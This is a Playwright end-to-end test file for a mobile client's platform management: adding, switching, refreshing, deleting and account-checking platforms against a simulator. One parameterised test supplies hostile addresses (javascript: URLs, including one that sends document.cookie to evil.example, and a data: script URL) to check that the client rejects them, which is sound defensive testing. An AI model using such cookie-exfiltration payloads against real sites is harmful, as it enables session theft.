/*
 * Checks how the client adds, switches, refreshes and deletes platforms, and how it verifies an
 * account for one, against records served by the simulator. Most tests fetch the real records
 * first, write them into the browser's storage before the client loads, then act on the page and
 * compare route, messages and storage afterwards. Storage is the shared state: the ticked
 * platform's host and the user id form the prefix under which a login is kept. Simulator faults
 * and changed records are set only after the good records have been fetched, since the lookup uses
 * the same endpoint as the client.
 */
import { describe, expect, it } from 'vitest'
import type { BrowserContext, Page } from 'playwright-core'
import { open, phoneContext, screenshot, sim, simUrl, until, useBrowser } from './helpers'

/**
 * What the simulator's issue-login call returns: a ready login that can be put into storage
 * without going through the login page.
 */
interface Seed {
  login: Record<string, any>
  platform: Record<string, unknown>
  platformKey: string
}

interface Platforms {
  demo: Record<string, unknown>
  second: Record<string, unknown>
}

/**
 * In the seeded platform lists DEMO is the ticked platform; SECOND, where present, is stored but
 * not ticked.
 */
const DEMO = '80001'
const SECOND = '80005'

const browser = useBrowser()

/**
 * Asks the simulator directly from the test process, not through the client. The records carry the
 * running simulator's own addresses, so no test has to spell them out.
 */
async function lookup(code: string): Promise<Record<string, unknown>> {
  const r = await fetch(`${simUrl()}/Customer/GetCustomerInfo`, {
    method: 'POST',
    headers: { 'Content-Type': 'application/x-www-form-urlencoded' },
    body: `CUSTOMERCODE=${code}`,
  })
  return (await r.json()).DATA
}

async function platforms(): Promise<Platforms> {
  return { demo: await lookup(DEMO), second: await lookup(SECOND) }
}

const hash = (page: Page): Promise<string> => page.evaluate(() => location.hash)
/**
 * A missing key gives null, which the tests use to prove that nothing was stored. Entries kept as
 * plain text, such as platformKey, must be read with getItem instead, because JSON.parse would
 * throw on a host name.
 */
const stored = <T = any>(page: Page, key: string): Promise<T> => page.evaluate((k) => JSON.parse(localStorage.getItem(k) ?? 'null'), key)

async function toastText(page: Page, text: string): Promise<void> {
  await page.locator('.van-toast__text', { hasText: text }).first().waitFor({ state: 'visible' })
}

/** A context whose storage holds the given platform list (and optionally a login), written before the client loads. */
async function seededContext(opts: { list: Array<Record<string, unknown>>; seed?: Seed; selected?: Array<Record<string, unknown>>; multi?: boolean }): Promise<BrowserContext> {
  const ctx = await phoneContext(browser())
  await ctx.addInitScript((o) => {
    ;(window as any).__VOLTARO_TEST_HOOKS__ = true
    // The init script runs again on every document load. Without this marker a reload would put
    // the seed back over whatever the client had changed in the meantime.
    if (localStorage.getItem('__e2eSeeded')) return
    // The list must contain a ticked platform; without one, current is undefined and reading its
    // Url throws.
    const current = o.list.find((p: any) => p.isCheckIn) as any
    // Drops the scheme and keeps everything up to the first slash, so host:8080/app/ gives
    // host:8080. The port belongs to the key.
    const platformKey = String(current.Url).replace(/^https?:\/\//, '').split('/')[0]
    localStorage.setItem('platformKey', platformKey)
    localStorage.setItem('isMultiPlatformMode', o.multi ? 'true' : 'false')
    localStorage.setItem('platformInfoList', JSON.stringify(o.list))
    if (o.selected) localStorage.setItem('selectedPtList', JSON.stringify(o.selected))
    if (o.seed) {
      const s = o.seed
      // A multi-platform login is stored under one common prefix; otherwise the prefix names host
      // and user, as in host:8080_demo_userDatas. The login must be written under the prefix the
      // client will read, or it starts logged out.
      const scope = o.multi ? 'multi_' : `${platformKey}_${s.login.userId}_`
      localStorage.setItem('userId', String(s.login.userId))
      // expiresIn is in seconds and the stored expiry is a time in milliseconds: 3600 becomes now
      // plus 3,600,000.
      localStorage.setItem(scope + 'userDatas', JSON.stringify({ ...s.login, tokenExpireTime: Date.now() + 1000 * s.login.expiresIn }))
      localStorage.setItem(scope + 'refreshToken', JSON.stringify(s.login.refreshToken))
    }
    localStorage.setItem('__e2eSeeded', '1')
  }, opts)
  return ctx
}

/**
 * The buttons sit behind the swipeable row. Calling the element's own click skips Playwright's
 * visibility and position checks, so no swipe has to be simulated.
 */
async function swipeButton(page: Page, code: string, text: '更新' | '删除'): Promise<void> {
  const cell = page.locator('.platform-list__cell', { has: page.locator(`.platform-row[data-code="${code}"]`) })
  await cell.locator('.van-button', { hasText: text }).evaluate((el: HTMLElement) => el.click())
}

async function confirmDialog(page: Page, message: string): Promise<void> {
  const dialog = page.locator('.van-dialog', { hasText: message })
  await dialog.waitFor({ state: 'visible' })
  await dialog.locator('.van-dialog__confirm').click()
}

/**
 * Waits for a row with a code and for the loading mark to leave the DOM, so that a test does not
 * act on a list that is still changing.
 */
async function listShown(page: Page): Promise<void> {
  await page.locator('.platform-row[data-code]').first().waitFor()
  await page.locator('.platform-list__loading').waitFor({ state: 'detached' })
}

describe('adding a platform', () => {
  it("leads a newcomer's first start from the customer code to the login with one current platform", async () => {
    const ctx = await phoneContext(browser())
    try {
      const page = await open(ctx, '/')
      // With empty storage the start page leads to the add-platform page by itself.
      await until(async () => (await hash(page)) === '#/newPlatform')
      await expect(page.locator('.header-nav__title-text').innerText()).resolves.toBe('新增平台')
      await page.locator('input[name="customerCode"]').fill(DEMO)
      await page.locator('input[name="customerCode"]').press('Enter')
      await until(async () => (await hash(page)) === '#/login')
      const list = await stored<any[]>(page, 'platformInfoList')
      expect(list).toHaveLength(1)
      expect(list[0]).toMatchObject({ Code: DEMO, isCheckIn: true })
      // The simulator serves the platform too, so its host is both the expected platformKey and
      // the base of the map address.
      const host = new URL(simUrl()).host
      expect(await page.evaluate(() => localStorage.getItem('platformKey'))).toBe(host)
      expect(await page.evaluate(() => localStorage.getItem('OstelMapServerUrl'))).toBe(`http://${host}/map/geo/regeo`)
    } finally {
      await ctx.close()
    }
  })

  it('refuses an empty field, a duplicate and a special-edition platform with their messages', async () => {
    const { demo, second } = await platforms()
    const ctx = await seededContext({ list: [{ ...demo, isCheckIn: true }, second] })
    try {
      const page = await open(ctx, '/platformList')
      await listShown(page)
      await page.locator('.platform-row--add').click()
      await until(async () => (await hash(page)) === '#/newPlatform')
      await page.locator('.header-nav__back').waitFor()

      const input = page.locator('input[name="customerCode"]')
      await input.press('Enter')
      await toastText(page, '请输入正确的服务器信息')

      await input.fill('80003')
      await input.press('Enter')
      await toastText(page, '不可添加专版平台')
      // A refused code leaves the user on the page and the stored list at its two entries.
      expect(await hash(page)).toBe('#/newPlatform')
      expect(await stored<any[]>(page, 'platformInfoList')).toHaveLength(2)

      // The ticked platform again: an alert on the list.
      await input.fill(DEMO)
      await input.press('Enter')
      await until(async () => (await hash(page)) === '#/platformList')
      await page.locator('.van-dialog', { hasText: '该平台已在常用列表中，并且已勾选' }).waitFor()
      await screenshot(page, 'platforms-duplicate-ticked')
      await page.locator('.van-dialog__confirm').click()
      expect(await stored<any[]>(page, 'platformInfoList')).toHaveLength(2)

      // A stored platform that is not ticked: the list offers to tick it.
      await page.locator('.platform-row--add').click()
      await until(async () => (await hash(page)) === '#/newPlatform')
      await page.locator('input[name="customerCode"]').fill(SECOND)
      await page.locator('input[name="customerCode"]').press('Enter')
      await until(async () => (await hash(page)) === '#/platformList')
      await confirmDialog(page, '该平台已在常用列表中，您是否勾选该平台？')
      // The two arrays are compared as JSON text because === on arrays compares identity. The tick
      // is stored in pfCheckbox, and the list itself must not grow.
      await until(async () => JSON.stringify(await stored(page, 'pfCheckbox')) === JSON.stringify([SECOND]))
      expect(await stored<any[]>(page, 'platformInfoList')).toHaveLength(2)
    } finally {
      await ctx.close()
    }
  })

  it('sends a client that has platforms on to the login, and adds the special edition platform without asking', async () => {
    const { demo } = await platforms()
    // One stored platform is enough to be sent on; no login is seeded here.
    const seeded = await seededContext({ list: [{ ...demo, isCheckIn: true }] })
    try {
      const page = await open(seeded, '/newPlatform')
      await until(async () => (await hash(page)) === '#/login')
    } finally {
      await seeded.close()
    }

    // The switch is set before the second context opens, so that the client finds the special
    // edition on its very first start. That context is new because a stored platform would itself
    // lead to the login.
    await sim.switches({ config: { isSpecialEdition: true, platformCode: DEMO } })
    const fresh = await phoneContext(browser())
    try {
      const page = await open(fresh, '/newPlatform')
      await until(async () => (await hash(page)) === '#/login')
      const list = await stored<any[]>(page, 'platformInfoList')
      expect(list.map((p) => [p.Code, p.isCheckIn])).toEqual([[DEMO, true]])
      expect((await stored(page, 'AppGlobalConfig')).isSpecialEdition).toBe(true)
    } finally {
      await fresh.close()
    }
  })
})

describe('the add-platform page in the native shell', () => {
  it('closes the splash screen after 2 s and looks the code up through the shell', async () => {
    const ctx = await phoneContext(browser(), { shell: { osName: 'Android' } })
    try {
      const page = await open(ctx, '/newPlatform')
      await page.locator('input[name="customerCode"]').waitFor()
      // Counts the calls the fake shell recorded for one operation.
      const calls = (op: string) => page.evaluate((o) => (window as any).__fakeShell.callsOf(o).length as number, op)
      await until(async () => (await calls('splash.close')) > 0)

      // The lookup goes through the shell's own requests.
      await until(async () => (await page.locator('input[name="customerCode"]').count()) === 1)
      await page.locator('input[name="customerCode"]').fill(DEMO)
      await page.locator('input[name="customerCode"]').press('Enter')
      await until(async () => (await hash(page)) === '#/login')
      expect((await stored<any[]>(page, 'platformInfoList')).map((p) => p.Code)).toEqual([DEMO])
      // A recorded net.request shows that the shell carried requests; reaching the login alone
      // would not tell which way they went.
      expect(await calls('net.request')).toBeGreaterThan(0)
    } finally {
      await ctx.close()
    }
  })
})

describe('the platform list', () => {
  it('switching platforms while logged in ends the login locally and closes the real-time channel', async () => {
    const { demo, second } = await platforms()
    const seed = await sim.call<Seed>('POST', 'issue-login', { code: DEMO })
    const ctx = await seededContext({ list: [{ ...demo, isCheckIn: true, isDefaultPt: true }, second], seed })
    try {
      const page = await open(ctx, '/platformList')
      await listShown(page)
      await page.waitForFunction(() => Boolean((window as any).__voltaroStore))
      // Opens the real-time channel by hand through the exposed store, so the test need not pass
      // through the main screen.
      await page.evaluate(() => (window as any).__voltaroStore.dispatch('websocket/initWebsocket'))
      // The connection must be up first; otherwise the later wait for 0 would succeed without
      // anything having been closed.
      await until(async () => (await sim.ws({})).connections === 1)
      // Taken before the switch, so that only logout requests caused by the switch can change the
      // count.
      const logoutsBefore = (await sim.requests('/logout')).length

      await page.locator(`.platform-row[data-code="${SECOND}"]`).click()
      await page.locator('.platform-list__confirm').click()
      await confirmDialog(page, '您确定要设置该平台为登录平台吗')
      await until(async () => (await hash(page)) === '#/login')

      await until(async () => (await sim.ws({})).connections === 0)
      const secondHost = new URL(String(second.Url)).host
      expect(await page.evaluate(() => localStorage.getItem('platformKey'))).toBe(secondHost)
      // Storage holds text only, so a stored null reads back as the word 'null'. A removed key
      // would give a real null, as the two login entries below do.
      expect(await page.evaluate(() => localStorage.getItem('userId'))).toBe('null')
      // The prefix of the platform being left, built by the same rule as in seededContext. It
      // needs the seed's key because platformKey already names the new host.
      const oldScope = `${seed.platformKey}_${seed.login.userId}_`
      expect(await page.evaluate((s) => [localStorage.getItem(s + 'userDatas'), localStorage.getItem(s + 'refreshToken')], oldScope)).toEqual([null, null])
      const list = await stored<any[]>(page, 'platformInfoList')
      expect(list.map((p) => [p.Code, p.isCheckIn])).toEqual([
        [DEMO, false],
        [SECOND, true],
      ])
      expect((await stored<any[]>(page, 'selectedPtList')).map((p) => p.Code)).toEqual([SECOND])
      expect(await page.evaluate(() => localStorage.getItem('OstelMapServerUrl'))).toBe(`http://${secondHost}/map/geo/regeo`)
      // No logout request goes to the platform that is left.
      expect((await sim.requests('/logout')).length).toBe(logoutsBefore)
    } finally {
      await ctx.close()
    }
  })

  it('names the one platform whose refresh failed', async () => {
    const { demo, second } = await platforms()
    const ctx = await seededContext({ list: [{ ...demo, isCheckIn: true }, second] })
    try {
      const page = await open(ctx, '/platformList')
      await listShown(page)
      // The fault is good for one lookup only, so it is set after platforms() and the loading of
      // the list; an earlier lookup could use it up.
      await sim.fault({ match: '/Customer/GetCustomerInfo', status: 500, times: 1 })
      await swipeButton(page, SECOND, '更新')
      await confirmDialog(page, '更新平台信息')
      await toastText(page, '第二演示平台信息更新失败')
    } finally {
      await ctx.close()
    }
  })

  it('names both platforms of a multi-platform login whose refresh failed in one message', async () => {
    const { demo, second } = await platforms()
    const selected = [
      { ...demo, isCheckIn: true },
      { ...second, isCheckIn: true },
    ]
    // The stored list ticks only the first platform, while the selected list holds both; in
    // multi-platform mode the refresh follows the selected list.
    const ctx = await seededContext({ list: [{ ...demo, isCheckIn: true }, second], selected, multi: true })
    try {
      const page = await open(ctx, '/platformList')
      await listShown(page)
      // Pressing update on one row refreshes both selected platforms, so two lookups must fail.
      // The message then joins both titles with 、.
      await sim.fault({ match: '/Customer/GetCustomerInfo', status: 500, times: 2 })
      await swipeButton(page, DEMO, '更新')
      await confirmDialog(page, '更新平台信息')
      await toastText(page, '演示监控平台、第二演示平台信息更新失败')
      await screenshot(page, 'platforms-two-refresh-failures')
    } finally {
      await ctx.close()
    }
  })

  it('logs in again 1500 ms after the current platform moved', async () => {
    const { demo, second } = await platforms()
    const seed = await sim.call<Seed>('POST', 'issue-login', { code: DEMO })
    const ctx = await seededContext({ list: [{ ...demo, isCheckIn: true }, second], seed })
    try {
      const page = await open(ctx, '/platformList')
      await listShown(page)
      // Adds the new path with exactly one slash between, whether or not the address already ends
      // in one: app and app/ both become app/moved/. The host stays the same, so the login prefix
      // does too.
      const moved = String(demo.Url).replace(/\/?$/, '/moved/')
      await sim.call('POST', 'platform-record', { code: DEMO, Url: moved, Title: '演示监控平台（新址）' })
      await swipeButton(page, DEMO, '更新')
      await confirmDialog(page, '更新平台信息')
      await toastText(page, '更新成功，请重新登录！')
      // The message appears while the list is still open. This check relies on the delay before
      // the redirect, so it has to come straight after the toast.
      expect(await hash(page)).toBe('#/platformList')
      await until(async () => (await hash(page)) === '#/login')
      const list = await stored<any[]>(page, 'platformInfoList')
      // The refresh takes over the new address and title but keeps the local tick, which is not
      // part of what the test sent to the simulator.
      expect(list[0]).toMatchObject({ Code: DEMO, Url: moved, Title: '演示监控平台（新址）', isCheckIn: true })
      expect(await page.evaluate((s) => localStorage.getItem(s + 'userDatas'), `${seed.platformKey}_${seed.login.userId}_`)).toBeNull()
    } finally {
      await ctx.close()
    }
  })

  // Each address uses a scheme other than http or https. Every one is tried along both paths by
  // which a record enters storage: adding by code and refreshing a stored platform.
  it.each(['javascript:alert(document.cookie)//', "javascript:location='http://evil.example/?c='+document.cookie", 'data:text/html,<script>alert(1)</script>', 'file:///sdcard/platform'])('takes no platform record whose address is %s, neither when added nor when refreshed', async (bad) => {
    // Fetched before the simulator's record is changed, so second still holds the good address for
    // seeding the list and for the comparison at the end.
    const { demo, second } = await platforms()
    await sim.call('POST', 'platform-record', { code: SECOND, Url: bad })
    const fresh = await phoneContext(browser())
    try {
      const page = await open(fresh, '/')
      await until(async () => (await hash(page)) === '#/newPlatform')
      await page.locator('input[name="customerCode"]').fill(SECOND)
      await page.locator('input[name="customerCode"]').press('Enter')
      await toastText(page, '请求失败，请检查网络设置')
      expect(await hash(page)).toBe('#/newPlatform')
      // The rejected record leaves no list behind at all, not even an empty one.
      expect(await stored(page, 'platformInfoList')).toBeNull()
    } finally {
      await fresh.close()
    }
    const ctx = await seededContext({ list: [{ ...demo, isCheckIn: true }, second] })
    try {
      const page = await open(ctx, '/platformList')
      await listShown(page)
      await swipeButton(page, SECOND, '更新')
      await confirmDialog(page, '更新平台信息')
      await toastText(page, '第二演示平台信息更新失败')
      // A failed refresh keeps the earlier record in place, so the platform still has its old
      // address.
      expect((await stored<any[]>(page, 'platformInfoList')).find((p) => p.Code === SECOND).Url).toBe(second.Url)
    } finally {
      await ctx.close()
    }
  })

  it('refuses to delete the ticked platform and deletes another one', async () => {
    const { demo, second } = await platforms()
    const ctx = await seededContext({ list: [{ ...demo, isCheckIn: true }, second] })
    try {
      const page = await open(ctx, '/platformList')
      await listShown(page)
      await swipeButton(page, DEMO, '删除')
      // The question comes first even for the ticked platform; the refusal follows only after it
      // has been confirmed.
      await confirmDialog(page, '您确定要删除该常用平台吗')
      await toastText(page, '已选登录平台不可删除')
      await swipeButton(page, SECOND, '删除')
      await confirmDialog(page, '您确定要删除该常用平台吗')
      await toastText(page, '删除成功')
      expect((await stored<any[]>(page, 'platformInfoList')).map((p) => p.Code)).toEqual([DEMO])
      await expect(page.locator(`.platform-row[data-code="${SECOND}"]`).count()).resolves.toBe(0)
    } finally {
      await ctx.close()
    }
  })

  it('checks a platform account by a login and remembers it; the current platform cannot be deleted', async () => {
    const { demo, second } = await platforms()
    const ctx = await seededContext({ list: [{ ...demo, isCheckIn: true }, second] })
    try {
      const page = await open(ctx, '/platformList')
      await listShown(page)
      // Changing only the hash moves within the running client without reloading the document. The
      // code in the query tells the page which platform to edit.
      await page.evaluate(() => (location.hash = '#/editPlatform?code=80005'))
      await page.locator('.edit-platform input[name="userId"]').waitFor()
      await expect(page.locator('.edit-platform input[readonly]').first().inputValue()).resolves.toBe('第二演示平台')

      await page.locator('input[name="userId"]').fill('demo')
      await page.locator('input[name="password"]').fill('wrong')
      await page.locator('.edit-platform__confirm').click()
      await toastText(page, '用户名或密码错误')
      // A refused login must leave no account behind; the list is not even created.
      expect(await stored(page, 'userIdPwdList')).toBeNull()

      await page.locator('input[name="password"]').fill('demo123')
      await page.locator('.edit-platform__confirm').click()
      await toastText(page, '校验成功，正在跳转...')
      await until(async () => (await hash(page)) === '#/platformList')
      expect(await stored(page, 'userIdPwdList')).toEqual([{ code: SECOND, users: [{ userId: 'demo', isCurrentUser: true }] }])
      // The wrong password was sent as a login too, so the last request is the one that succeeded.
      const login = (await sim.requests('/api/login')).at(-1)
      expect(login.body).toMatchObject({ pcode: SECOND, params: { userId: 'demo', encryptionMethod: 'RSA', userType: '0' } })
      // The password is sent encrypted, so its value differs from what was typed; the test can
      // only check that the plain text does not appear in it.
      expect(login.body.params.password).not.toContain('demo123')

      // Now the ticked platform is edited: deleting from this page meets the same refusal as in
      // the list, and both entries stay.
      await page.evaluate(() => (location.hash = '#/editPlatform?code=80001'))
      await page.locator('.edit-platform input[name="userId"]').waitFor()
      await page.locator('.header-nav__text', { hasText: '删除' }).click()
      await confirmDialog(page, '您确定要删除该常用平台吗')
      await toastText(page, '已选登录平台不可删除')
      expect(await stored<any[]>(page, 'platformInfoList')).toHaveLength(2)
    } finally {
      await ctx.close()
    }
  })
})
